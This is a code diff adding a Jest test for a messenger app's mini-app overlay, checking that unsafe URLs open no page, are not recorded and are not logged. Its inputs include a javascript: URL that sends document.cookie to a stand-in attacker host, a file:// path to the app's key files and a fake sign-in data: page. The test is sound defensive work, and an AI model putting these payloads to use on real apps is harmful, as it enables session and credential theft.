@@ -97,6 +97,28 @@ describe('the overlay', () => {
     expect(new Set(seen).size).toBeGreaterThan(1);
   });
 
+  // Cast embeds, catalogue entries and the wallet tab's route parameter reach these unchecked.
+  it.each([
+    ['javascript:fetch("https://evil.example/?"+document.cookie)'],
+    ['data:text/html,<h1>Sign in</h1>'],
+    ['file:///data/data/app.parley.messenger/files/keys'],
+    ['intent://scan#Intent;scheme=zxing;end'],
+    ['parley:///(tabs)/wallet?miniAppUrl=https://evil.example'],
+    ['about:blank'],
+    ['https://app.example/ page'],
+  ])('opens no page for %s, as a mini app or a link', (url) => {
+    const warn = jest.spyOn(logger, 'warn').mockImplementation(() => {});
+    renderOverlay();
+    act(() => current.value.openMiniapp({ url, name: 'App' }));
+    act(() => current.value.openUrl({ url }));
+    expect(current.value.entry).toBeNull();
+    expect(screen.queryByTestId('browser')).toBeNull();
+    expect(getRecentMiniapps()).toEqual([]);
+    expect(warn).toHaveBeenCalledTimes(2);
+    expect(warn.mock.calls.flat().join(' ')).not.toContain(url);
+    warn.mockRestore();
+  });
+
   it('outside a provider logs the warning and changes nothing', () => {
     const warn = jest.spyOn(logger, 'warn').mockImplementation(() => {});
     renderWithTheme(<Probe />);
